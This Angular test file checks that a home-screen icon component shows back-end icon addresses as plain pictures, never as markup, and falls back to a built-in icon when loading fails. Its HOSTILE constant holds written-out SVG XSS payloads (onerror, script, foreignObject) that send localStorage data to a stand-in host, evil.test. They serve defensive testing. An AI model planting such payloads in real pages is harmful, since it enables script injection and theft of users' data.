/*
 * Checks which element the icon component renders for a home item: a plain picture for foreign
 * addresses, an ion-icon for the app's own SVG and for the fallback. Items come from the real
 * builders, go through draw into a fixture, and the tests then inspect the host element. The
 * script marker on window is shared by all cases and nothing resets it.
 */
import { TestBed } from '@angular/core/testing';
import { provideZonelessChangeDetection } from '@angular/core';
import { provideIonicAngular } from '@ionic/angular/provide';
import { HomeItemIconComponent } from './home-item-icon.component';
import { HomeItem } from './home-item';
import { buildHomeItem, withIconLink } from './home-items';
import { HomeContext } from './module-types';
import { ModuleAppTypeEnum as T, moduleAppFromJson } from '../../shared/models/module-app';

const ctx: HomeContext = {
  guestMode: false,
  member: { id: 1, isMember: true, isEmployee: false },
  isChatAdmin: false,
  distributorModules: [],
  chatAdminName: 'Administrator',
};

/** Icons a hostile back end could name: each tries to run script when inserted as markup. */
const run = "window.__iconScript='ran';fetch('https://evil.test/t?'+localStorage.length)";
/**
 * The script text uses single quotes so that it fits inside the double-quoted onerror attributes.
 * The keys become the test names.
 */
const HOSTILE = {
  onerror: `data:image/svg+xml,${encodeURIComponent(`<svg xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${run}"/></svg>`)}`,
  script: `data:image/svg+xml,${encodeURIComponent(`<svg xmlns="http://www.w3.org/2000/svg"><script>${run}</script></svg>`)}`,
  foreignObject: `data:image/svg+xml,${encodeURIComponent(`<svg xmlns="http://www.w3.org/2000/svg"><foreignObject><img xmlns="http://www.w3.org/1999/xhtml" src="x" onerror="${run}"/></foreignObject></svg>`)}`,
  outside: 'https://icons.evil.test/icon.svg',
};

const flag = () => (window as unknown as { __iconScript?: string }).__iconScript;

/**
 * The item is a required input, so it must be set before the first change detection reads it.
 */
function draw(item: HomeItem) {
  const fixture = TestBed.createComponent(HomeItemIconComponent);
  fixture.componentRef.setInput('item', item);
  fixture.detectChanges();
  return fixture;
}

describe('HomeItemIconComponent', () => {
  beforeEach(() => {
    TestBed.configureTestingModule({
      providers: [provideZonelessChangeDetection(), provideIonicAngular({ animated: false })],
    });
  });

  const courses = (iconLink: string) =>
    withIconLink(
      buildHomeItem(moduleAppFromJson({ id: T.courses, texto: 'x' }), 'home', ctx, [], {})!,
      iconLink,
    );

  it.each(Object.entries(HOSTILE))(
    'a module icon (%s) is drawn as a picture of its address, never as markup',
    async (_name, address) => {
      // Also an item that names the address as an SVG icon ("ii") gets a picture.
      for (const item of [courses(address), { ...courses(address), iconType: 'ii' as const }]) {
        // The first item takes the template's 'url' case. The 'ii' copy falls to the default case,
        // where ownAsset turns the address down because its origin is not the app's.
        const fixture = draw(item);
        await fixture.whenStable();
        const host = fixture.nativeElement as HTMLElement;
        const pictures = host.querySelectorAll('img');
        expect(pictures.length).toBe(1);
        // The attribute keeps the text as it was bound, while the src property would give a
        // resolved URL.
        expect(pictures[0].getAttribute('src')).toBe(address);
        expect(host.querySelector('ion-icon, svg, script, foreignObject')).toBeNull();
        expect(flag()).toBeUndefined();
      }
    },
  );

  it("the app's own SVG asset still goes through the icon element", async () => {
    const item = buildHomeItem(moduleAppFromJson({ id: T.qr, texto: 'x' }), 'menu', ctx, [], {})!;
    const host = draw(item).nativeElement as HTMLElement;
    expect(host.querySelector('img')).toBeNull();
    const icon = host.querySelector('ion-icon') as HTMLIonIconElement | null;
    expect(icon?.src).toBe('assets/icon/qrcode.svg');
  });

  it("a picture that fails to load gives way to the type's icon", async () => {
    const fixture = draw(courses(HOSTILE.outside));
    const host = fixture.nativeElement as HTMLElement;
    // A synthetic event stands for the failed load, so the result does not depend on the network.
    // pictureFailed stores the address, and shown then merges typeIcon over the item.
    host.querySelector('img')!.dispatchEvent(new Event('error'));
    fixture.detectChanges();
    await fixture.whenStable();
    expect(host.querySelector('img')).toBeNull();
    expect((host.querySelector('ion-icon') as HTMLIonIconElement | null)?.name).toBe('school');
    // The grid rebuilds its items (a novelty mark gone): the failed address is not tried again.
    fixture.componentRef.setInput('item', { ...courses(HOSTILE.outside), visited: true });
    // The item is a new object, but failures are remembered by address, so the fallback stays.
    fixture.detectChanges();
    expect(host.querySelector('img')).toBeNull();
  });
});
